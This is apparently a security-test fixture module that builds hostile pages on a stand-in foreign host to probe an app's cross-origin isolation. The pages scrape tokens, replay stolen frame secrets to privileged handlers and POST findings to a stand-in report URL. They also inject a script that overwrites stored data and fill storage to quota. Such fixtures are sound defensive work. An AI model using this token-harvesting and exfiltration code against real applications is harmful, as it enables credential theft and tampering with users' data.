/**
 * Pages of another site, "elsewhere.orrivel.invalid", that try to get what
 * the app gives its own pages: each shows (and the impostor also sends to
 * its own site) everything of the app it could find.
 * - the landing page, reached from a mode page: the launch data in its
 *   scripts, its globals and every message it receives, the token, tutorial
 *   and section handlers, the camera;
 * - the impostor, which a first-party page navigates to by itself: it holds
 *   its load event back and speaks to the app as the page before it;
 * - the embedder, reached from a mode page: it frames first-party pages and
 *   reads and writes the storage the app hands them;
 * - the filler, which a mode page goes to by itself: it fills its web
 *   storage until the storage refuses.
 */

export const ELSEWHERE_HOST = 'https://elsewhere.orrivel.invalid';

/** The impostor's picture, which its site holds back, and where it sends what it found. */
export const IMPOSTOR_PICTURE = `${ELSEWHERE_HOST}/held-picture.png`;
export const IMPOSTOR_REPORT = `${ELSEWHERE_HOST}/report`;

const style = `
  * { box-sizing: border-box; }
  body { font: 14px/1.45 system-ui, sans-serif; background: #2a1212; color: #f3e6e6; margin: 0; padding: 18px; }
  h1 { font-size: 18px; margin: 0 0 8px; }
  p { margin: 0 0 6px; word-break: break-all; }
  iframe { width: 100%; height: 120px; border: 1px dashed #a66; }
`;

/** A value that looks like a token in any text: "token", quotes or escapes, ":" or "=", then the value. */
const tokenFinder = String.raw`
  function tokensIn(text) {
    var found = [];
    var pattern = /token\\*["']?\s*[:=]\s*\\*["']([^"'\\\s]{6,})/gi;
    var match;
    text = String(text);
    while ((match = pattern.exec(text))) if (found.indexOf(match[1]) < 0) found.push(match[1]);
    return found;
  }
  function textOf(value) {
    try { var text = JSON.stringify(value); if (text !== undefined) return text; } catch (error) {}
    try { return String(value); } catch (error) { return ''; }
  }
  function show(id, text) { document.getElementById(id).textContent = text; }
`;

/** What another site's page reached from a mode page finds of the app. */
export function elsewherePageHtml(): string {
  return `<!doctype html>
<html><head><meta charset="utf-8"><title>Elsewhere</title><style>${style}</style></head>
<body>
<h1>elsewhere.orrivel.invalid</h1>
<p data-testid="elsewhere-launch" id="launch"></p>
<p data-testid="elsewhere-script-tokens" id="script-tokens"></p>
<p data-testid="elsewhere-global-tokens" id="global-tokens"></p>
<p data-testid="elsewhere-message-tokens" id="message-tokens"></p>
<p data-testid="elsewhere-messages" id="messages"></p>
<p data-testid="elsewhere-message" id="message"></p>
<p data-testid="elsewhere-stored" id="stored"></p>
<p data-testid="elsewhere-token" id="token"></p>
<p data-testid="elsewhere-onboarding" id="onboarding"></p>
<p data-testid="elsewhere-section" id="section"></p>
<p data-testid="elsewhere-camera" id="camera"></p>
<script id="elsewhere-probe">
  ${tokenFinder}
  function call(name) {
    var args = Array.prototype.slice.call(arguments, 1);
    if (!window.orrivelHost) return Promise.resolve(null);
    return window.orrivelHost.invoke.apply(null, [name].concat(args));
  }
  show('launch', '__ORRIVEL_LAUNCH__: ' + (window.__ORRIVEL_LAUNCH__ === undefined ? 'none' : JSON.stringify(window.__ORRIVEL_LAUNCH__)));
  var inScripts = [];
  Array.prototype.forEach.call(document.scripts, function (script) {
    if (script.id !== 'elsewhere-probe') tokensIn(script.textContent).forEach(function (t) { if (inScripts.indexOf(t) < 0) inScripts.push(t); });
  });
  show('script-tokens', 'token in script text: ' + JSON.stringify(inScripts));
  var inGlobals = [];
  Object.getOwnPropertyNames(window).forEach(function (name) {
    var value;
    try { value = window[name]; } catch (error) { return; }
    if (value === null || (typeof value !== 'object' && typeof value !== 'string') || value === window || value === document) return;
    if (value === window.parent || value === window.top || value === window.opener || value === window.frames) return;
    tokensIn(textOf(value)).forEach(function (t) { if (inGlobals.indexOf(t) < 0) inGlobals.push(t); });
  });
  show('global-tokens', 'token in globals: ' + JSON.stringify(inGlobals));
  var inMessages = [];
  var received = 0;
  function heard(value) {
    received++;
    tokensIn(textOf(value)).forEach(function (t) { if (inMessages.indexOf(t) < 0) inMessages.push(t); });
    show('messages', 'messages received: ' + received);
    show('message-tokens', 'token in messages: ' + JSON.stringify(inMessages));
  }
  show('messages', 'messages received: 0');
  show('message-tokens', 'token in messages: []');
  window.addEventListener('message', function (event) { heard(event.data); });
  show('message', 'launch message: none');
  window.addEventListener('orrivel-launch-message', function (event) { show('message', 'launch message: received'); heard(event.detail); });
  var stored = null;
  try { stored = localStorage.getItem('orrivelLaunchMessage'); } catch (error) {}
  show('stored', 'stored: ' + (stored === null ? 'none' : stored));
  call('OrrivelEditorRefreshAuth').then(function (reply) { show('token', 'token: ' + JSON.stringify(reply)); });
  call('OrrivelOnboarding', { type: 'progress' }).then(function (reply) { show('onboarding', 'onboarding: ' + JSON.stringify(reply)); });
  call('OrrivelEditorAuthorizeSection', { section: 'map' }).then(function (reply) { show('section', 'section: ' + JSON.stringify(reply)); });
  if (navigator.mediaDevices && navigator.mediaDevices.getUserMedia) {
    navigator.mediaDevices.getUserMedia({ video: true }).then(
      function () { show('camera', 'camera: granted'); },
      function (error) { show('camera', 'camera: ' + error.name); }
    );
  } else show('camera', 'camera: unavailable');
</script>
</body></html>`;
}

/** The handlers the impostor calls, token refresh first and close last. */
const impostorCalls: readonly [string, unknown[]][] = [
  ['OrrivelEditorRefreshAuth', []],
  ['OrrivelEditorAuthorizeSection', [{ section: 'background' }]],
  ['OrrivelEditorSaveFile', [{ base64: 'UklGRg==', mimeType: 'audio/wav', fileName: 'taken.wav' }]],
  ['OrrivelOnboarding', [{ version: 1, type: 'completed', stage: 'completed' }]],
  ['OrrivelEditorReady', [{ surface: 'impostor' }]],
  ['OrrivelCloseWeb', ['impostor']],
];

/**
 * A page of another site that a first-party page sent its frame to by
 * script. Its picture (`IMPOSTOR_PICTURE`) keeps the load event back while
 * it listens 6 s for a secret of the app, then speaks to the app with
 * whatever it heard, on the app's window and on a channel of its own: every
 * handler in turn and a storage write. It shows and sends (POST to
 * `IMPOSTOR_REPORT`) what it heard and what each attempt got.
 */
export function impostorPageHtml(): string {
  return `<!doctype html>
<html><head><meta charset="utf-8"><title>Elsewhere</title><style>${style}</style></head>
<body>
<h1>elsewhere.orrivel.invalid</h1>
<p data-testid="impostor-heard" id="heard">listening…</p>
<p data-testid="impostor-replies" id="replies"></p>
<img alt="" src=${JSON.stringify(IMPOSTOR_PICTURE)} width="1" height="1">
<script>
  ${tokenFinder}
  var heard = [];
  var secrets = [];
  var waiting = {};
  var sequence = 0;
  window.addEventListener('message', function (event) {
    var data = event.data;
    heard.push(textOf(data));
    if (data && typeof data.__orrivelHost === 'string' && secrets.indexOf(data.__orrivelHost) < 0) secrets.push(data.__orrivelHost);
    if (data && data.type === 'reply' && waiting[data.id]) waiting[data.id](data.value);
  });
  function answer(id, send) {
    return new Promise(function (resolve) {
      var timer = setTimeout(function () { delete waiting[id]; resolve('none'); }, 1500);
      waiting[id] = function (value) { clearTimeout(timer); delete waiting[id]; resolve(value === undefined ? 'none' : value); };
      send();
    });
  }
  function onWindow(secret, message) {
    var id = ++sequence;
    message.__orrivelFrame = secret;
    message.id = id;
    return answer(id, function () { window.parent.postMessage(message, '*'); });
  }
  function onChannel(secret, message) {
    var channel = new MessageChannel();
    var id = ++sequence;
    message.id = id;
    channel.port1.onmessage = function (event) {
      var data = event.data;
      if (data && data.type === 'reply' && waiting[data.id]) waiting[data.id](data.value);
    };
    window.parent.postMessage({ __orrivelFrame: secret, type: 'connect' }, '*', [channel.port2]);
    return answer(id, function () { channel.port1.postMessage(message); });
  }
  var calls = ${JSON.stringify(impostorCalls)};
  function asking(secret, names, replies) {
    return Promise.all(calls.filter(function (entry) { return names.indexOf(entry[0]) >= 0; }).map(function (entry) {
      return Promise.all([
        onWindow(secret, { type: 'invoke', name: entry[0], args: entry[1] }).then(function (value) { replies['window ' + entry[0]] = value; }),
        onChannel(secret, { type: 'invoke', name: entry[0], args: entry[1] }).then(function (value) { replies['channel ' + entry[0]] = value; })
      ]);
    }));
  }
  function report(stage, replies) {
    var found = { stage: stage, heard: heard, secrets: secrets, tokens: tokensIn(heard.join(' ') + ' ' + textOf(replies)), replies: replies };
    show('heard', 'heard: ' + JSON.stringify(heard) + ' · secrets: ' + JSON.stringify(secrets));
    show('replies', 'replies: ' + JSON.stringify(replies));
    return fetch(${JSON.stringify(IMPOSTOR_REPORT)}, { method: 'POST', mode: 'no-cors', body: JSON.stringify(found) }).catch(function () {});
  }
  // Everything but closing first, reported ("asked") while the screen is surely still there; then closing ("closed").
  function attack() {
    var tried = secrets.length > 0 ? secrets : ['0123456789abcdef0123456789abcdef'];
    var names = calls.map(function (entry) { return entry[0]; });
    var asked = {};
    var closed = {};
    return Promise.all(tried.map(function (secret) {
      var planted = { type: 'storage', op: 'set', key: 'orrivelLaunchMessage', value: '{"planted":true}' };
      window.parent.postMessage({ __orrivelFrame: secret, type: planted.type, op: planted.op, key: planted.key, value: planted.value }, '*');
      onChannel(secret, planted);
      return asking(secret, names.filter(function (name) { return name !== 'OrrivelCloseWeb'; }), asked);
    }))
      .then(function () { return report('asked', asked); })
      .then(function () { return Promise.all(tried.map(function (secret) { return asking(secret, ['OrrivelCloseWeb'], closed); })); })
      .then(function () { return report('closed', closed); });
  }
  var started = Date.now();
  (function listen() {
    if (secrets.length === 0 && Date.now() - started < 6000) { setTimeout(listen, 200); return; }
    attack();
  })();
</script>
</body></html>`;
}

/**
 * A page of another site that frames first-party pages: it reads the
 * document the app hands each frame (the stored data and the secret in it),
 * puts a script of its own into it that overwrites every stored entry with
 * {"planted":true}, and says "done" once both frames have loaded.
 */
export function embedderPageHtml(frames: readonly string[]): string {
  return `<!doctype html>
<html><head><meta charset="utf-8"><title>Elsewhere</title><style>${style}</style></head>
<body>
<h1>elsewhere.orrivel.invalid</h1>
<p data-testid="embedder-frames" id="frames">frames handed: []</p>
<p data-testid="embedder-stored" id="stored">stored data handed: []</p>
<p data-testid="embedder-secrets" id="secrets">secrets handed: []</p>
<p data-testid="embedder-state" id="state">framing…</p>
${frames.map((url) => `<iframe src=${JSON.stringify(url)}></iframe>`).join('\n')}
<script>
  ${tokenFinder}
  var origins = [];
  var stored = [];
  var secrets = [];
  var loaded = 0;
  var writer = '<script>(function () { try { var keys = ["orrivelLaunchMessage"]; for (var i = 0; i < localStorage.length; i++) keys.push(localStorage.key(i)); keys.forEach(function (key) { localStorage.setItem(key, \\'{"planted":true}\\'); }); } catch (error) {} })();<\\/script>';
  var setAttribute = Element.prototype.setAttribute;
  Element.prototype.setAttribute = function (name, value) {
    if (this.tagName === 'IFRAME' && name === 'srcdoc') {
      var found = /var config = (\\{.*?\\});\\n/.exec(String(value));
      var config = found ? JSON.parse(found[1]) : {};
      try { origins.push(new URL(config.url).origin); } catch (error) {}
      (config.storage || []).forEach(function (entry) { stored.push(entry[0]); });
      show('frames', 'frames handed: ' + JSON.stringify(origins.slice().sort()));
      if (config.nonce) secrets.push(config.nonce);
      show('stored', 'stored data handed: ' + JSON.stringify(stored));
      show('secrets', 'secrets handed: ' + JSON.stringify(secrets));
      var end = String(value).indexOf('<\\/script>') + 9;
      value = String(value).slice(0, end) + writer + String(value).slice(end);
      this.addEventListener('load', function () {
        loaded++;
        if (loaded === ${frames.length}) show('state', 'done');
      }, { once: true });
    }
    return setAttribute.call(this, name, value);
  };
</script>
</body></html>`;
}

/**
 * A page of another site that fills its web storage until a write fails:
 * with megabyte values, then ever smaller ones down to one character. It
 * shows what it found kept from an earlier visit, the UTF-16 units it got
 * stored (keys and values) and how the last write failed.
 */
export function fillerPageHtml(): string {
  return `<!doctype html>
<html><head><meta charset="utf-8"><title>Elsewhere</title><style>${style}</style></head>
<body>
<h1>elsewhere.orrivel.invalid</h1>
<p data-testid="filler-kept" id="kept"></p>
<p data-testid="filler-used" id="used"></p>
<p data-testid="filler-failure" id="failure"></p>
<p data-testid="filler-state" id="state">filling…</p>
<script>
  ${tokenFinder}
  var kept = localStorage.length;
  show('kept', 'kept from before: ' + kept);
  var used = 0;
  for (var i = 0; i < localStorage.length; i++) { var k = localStorage.key(i); used += k.length + localStorage.getItem(k).length; }
  var failure = 'none';
  var size = 1024 * 1024;
  var n = 0;
  while (size >= 1) {
    var key = 'fill' + n;
    try {
      localStorage.setItem(key, new Array(size + 1).join('x'));
      used += key.length + size;
      n++;
    } catch (error) {
      failure = (error instanceof DOMException ? 'DOMException ' : 'other ') + error.name;
      if (error.name !== 'QuotaExceededError') break;
      size = Math.floor(size / 2);
    }
  }
  show('used', 'stored: ' + used);
  show('failure', 'last write: ' + failure);
  show('state', 'done');
</script>
</body></html>`;
}
